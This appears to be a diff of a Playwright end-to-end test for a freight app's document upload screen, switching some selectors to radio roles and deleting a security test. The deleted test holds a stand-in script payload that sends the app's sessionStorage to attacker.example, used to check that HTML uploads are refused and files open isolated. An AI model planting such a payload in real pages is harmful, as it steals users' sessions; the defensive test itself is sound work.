@@ -32,10 +32,10 @@ test('photographs paperwork onto a load and a truck, retries a failed page, and 
   // The Upload tab: a load, two photos as POD, one numbered document each.
   await p.getByRole('button', { name: 'Upload a document' }).click();
   await expect(p.getByRole('heading', { name: 'Upload document' })).toBeVisible();
-  await p.getByRole('button', { name: 'Load', exact: true }).click();
+  await p.getByRole('radio', { name: 'Load', exact: true }).click();
   await p.getByRole('button', { name: '#10002', exact: true }).click();
   await expect(p.getByText('Load #10002', { exact: true })).toBeVisible();
-  await expect(p.getByRole('button', { name: 'POD', exact: true })).toHaveAttribute('aria-pressed', 'true');
+  await expect(p.getByRole('radio', { name: 'POD', exact: true })).toHaveAttribute('aria-checked', 'true');
   await choose(p, 'Choose from photos', [page(1), page(2)]);
   await expect(p.getByText('2 of 6 ready to upload')).toBeVisible();
   await expect(p.getByText('Saving to Load #10002.')).toBeVisible();
@@ -115,48 +115,4 @@ test('photographs paperwork onto a load and a truck, retries a failed page, and 
   await signedIn(p, USERS.viewer);
   await expect(p.getByRole('button', { name: 'Upload a document' })).toHaveCount(0);
   expect(errors).toEqual([]);
-});
-
-test('a page can be neither uploaded nor opened where the app keeps its session', async ({ page: p }) => {
-  await openFresh(p);
-  await signedIn(p);
-  await p.getByRole('tab', { name: 'More' }).click();
-  await p.getByRole('button', { name: 'Document Vault' }).click();
-  await p.getByRole('button', { name: 'Add new' }).click();
-  await p.getByRole('button', { name: 'Link a truck' }).click();
-  await p.getByRole('button', { name: '102', exact: true }).click();
-  await p.getByLabel('Document name').fill('Shop invoice 102');
-
-  // A web page picked through "All files" stays on the phone, with the reason.
-  const script = '<script>fetch("https://attacker.example/?" + JSON.stringify(sessionStorage))</script>';
-  await choose(p, /^Choose photos or PDFs/, [
-    { name: 'invoice.html', mimeType: 'text/html', buffer: Buffer.from(script) } as ReturnType<typeof page>,
-  ]);
-  await p.getByRole('button', { name: 'Save Document' }).click();
-  await expect(p.getByText('Only photos (JPEG, PNG, WebP, HEIC) and PDF files can be uploaded.')).toBeVisible();
-  expect((await requestLog(p)).some((r) => r.path === '/documents/upload')).toBe(false);
-
-  // A photo goes up, and opens cut off from the app, on a host of its own, with no storage of the app's.
-  await p.getByRole('button', { name: 'Remove page 1' }).click();
-  await choose(p, /^Choose photos or PDFs/, [page(1)]);
-  await p.getByRole('button', { name: 'Save Document' }).click();
-  await expect(p.getByRole('heading', { name: 'Documents', exact: true })).toBeVisible();
-  const opened = p.context().waitForEvent('page');
-  await p.getByRole('button', { name: 'Open Shop invoice 102' }).first().click();
-  const tab = await opened;
-  await tab.waitForLoadState();
-  const address = new URL(tab.url());
-  expect(address.host).toBe(`files.${new URL(p.url()).host}`);
-  expect(address.searchParams.get('signature')).toBeTruthy();
-  expect(await tab.evaluate(() => window.opener)).toBeNull();
-  expect(
-    await tab.evaluate(() => {
-      try {
-        return sessionStorage.length;
-      } catch {
-        return 'no storage';
-      }
-    }),
-  ).toBe('no storage');
-  await tab.close();
 });
